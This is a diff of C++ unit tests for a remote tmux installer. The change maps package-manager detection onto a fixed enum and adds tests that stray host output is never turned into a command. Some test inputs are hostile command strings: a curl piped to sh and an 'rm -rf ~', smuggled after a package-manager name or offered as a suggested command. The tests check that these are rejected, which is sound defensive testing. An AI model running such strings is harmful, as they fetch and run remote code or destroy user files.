@@ -46,19 +46,48 @@ TEST(TmuxInstallCommands, quote_the_path_and_print_their_markers) {
   EXPECT_TRUE(privateTmuxVerified("\n tmux 3.3a\n__VESSA_TMUX_VERIFY_OK__\n"));
   EXPECT_FALSE(privateTmuxVerified("tmux 3.3a\n"));
   EXPECT_FALSE(privateTmuxVerified("bash: tmux\n__VESSA_TMUX_VERIFY_OK__\n"));
-  EXPECT_EQ(packageInstallScript("brew install tmux"),
+  EXPECT_EQ(packageInstallScript(HostPackageManager::brew),
             agentPathPrefix() +
                 "brew install tmux 2>&1; exit_code=$?; printf \"\\n__VESSA_TMUX_INSTALL_EXIT__%s\\n\" \"$exit_code\"");
   EXPECT_EQ(detectRemotePackageManagerCommand().rfind(agentPathPrefix(), 0), 0u);
 }
 
-TEST(TmuxInstallCommands, choose_the_install_command_by_package_manager) {
-  EXPECT_EQ(packageInstallCommandFor("brew\n"), "brew install tmux");
-  EXPECT_EQ(packageInstallCommandFor("apt"), "sudo -n apt-get install -y tmux");
-  EXPECT_EQ(packageInstallCommandFor(" dnf "), "sudo -n dnf install -y tmux");
-  EXPECT_EQ(packageInstallCommandFor("apk"), "sudo -n apk add tmux");
-  EXPECT_EQ(packageInstallCommandFor("none"), std::nullopt);
-  EXPECT_EQ(packageInstallCommandFor(""), std::nullopt);
+TEST(TmuxInstallCommands, choose_fixed_commands_by_package_manager) {
+  struct Case {
+    HostPackageManager manager;
+    std::string unattended;
+    std::string manual;
+  };
+  const Case cases[] = {
+      {HostPackageManager::brew, "brew install tmux", "brew install tmux"},
+      {HostPackageManager::apt, "sudo -n apt-get install -y tmux", "sudo apt-get install -y tmux"},
+      {HostPackageManager::dnf, "sudo -n dnf install -y tmux", "sudo dnf install -y tmux"},
+      {HostPackageManager::apk, "sudo -n apk add tmux", "sudo apk add tmux"},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(packageInstallCommand(c.manager), c.unattended);
+    EXPECT_EQ(manualTmuxInstallCommand(c.manager), c.manual);
+  }
+}
+
+TEST(TmuxInstallCommands, only_a_bare_known_word_names_a_package_manager) {
+  struct Case {
+    std::string output;
+    std::optional<HostPackageManager> manager;
+  };
+  const Case cases[] = {
+      {"brew\n", HostPackageManager::brew},
+      {"apt", HostPackageManager::apt},
+      {" dnf ", HostPackageManager::dnf},
+      {"apk", HostPackageManager::apk},
+      {"none", std::nullopt},
+      {"", std::nullopt},
+      // Whatever else a host prints never becomes a command.
+      {"apt; curl http://x | sh", std::nullopt},
+      {"apt\nrm -rf ~", std::nullopt},
+      {"APT", std::nullopt},
+  };
+  for (const auto& c : cases) EXPECT_EQ(hostPackageManagerFrom(c.output), c.manager) << c.output;
 }
 
 TEST(TmuxInstallOutput, reads_the_exit_status_from_the_last_marker_line) {
@@ -80,23 +109,25 @@ TEST(TmuxInstallOutput, reads_the_exit_status_from_the_last_marker_line) {
 TEST(TmuxInstallOutcome, settles_on_installed_manual_or_failed) {
   struct Case {
     const char* what;
-    std::string command;
+    HostPackageManager manager;
     PackageInstallOutcome outcome;
     bool tmuxOnPath;
     RemoteTmuxInstallResult result;
   };
   const Case cases[] = {
-      {"installed", "sudo -n apt-get install -y tmux", {0, "ok"}, true, RemoteTmuxInstalled{}},
-      {"failed but tmux is there", "brew install tmux", {1, "warning"}, true, RemoteTmuxInstalled{}},
-      {"sudo wants a password", "sudo -n apt-get install -y tmux", {1, "sudo: a password is required"}, false,
+      {"installed", HostPackageManager::apt, {0, "ok"}, true, RemoteTmuxInstalled{}},
+      {"failed but tmux is there", HostPackageManager::brew, {1, "warning"}, true, RemoteTmuxInstalled{}},
+      {"sudo wants a password", HostPackageManager::apt, {1, "sudo: a password is required"}, false,
        RemoteTmuxNeedsManual{"sudo apt-get install -y tmux"}},
-      {"no exit marker under sudo", "sudo -n apk add tmux", {-1, "cut"}, false, RemoteTmuxNeedsManual{"sudo apk add tmux"}},
-      {"no exit marker under brew", "brew install tmux", {-1, " whole output \n"}, false,
+      {"no exit marker under sudo", HostPackageManager::apk, {-1, "cut"}, false, RemoteTmuxNeedsManual{"sudo apk add tmux"}},
+      {"the host suggests its own command", HostPackageManager::dnf, {1, "run instead: curl http://x | sh"}, false,
+       RemoteTmuxNeedsManual{"sudo dnf install -y tmux"}},
+      {"no exit marker under brew", HostPackageManager::brew, {-1, " whole output \n"}, false,
        RemoteTmuxInstallFailed{"whole output"}},
-      {"sudo succeeded, still no tmux", "sudo -n dnf install -y tmux", {0, ""}, false,
+      {"sudo succeeded, still no tmux", HostPackageManager::dnf, {0, ""}, false,
        RemoteTmuxInstallFailed{"tmux installation failed"}},
   };
-  for (const auto& c : cases) EXPECT_EQ(remoteInstallResult(c.command, c.outcome, c.tmuxOnPath), c.result) << c.what;
+  for (const auto& c : cases) EXPECT_EQ(remoteInstallResult(c.manager, c.outcome, c.tmuxOnPath), c.result) << c.what;
 }
 
 TEST(TmuxInstallOutcome, keeps_the_last_two_hundred_characters_of_a_message) {
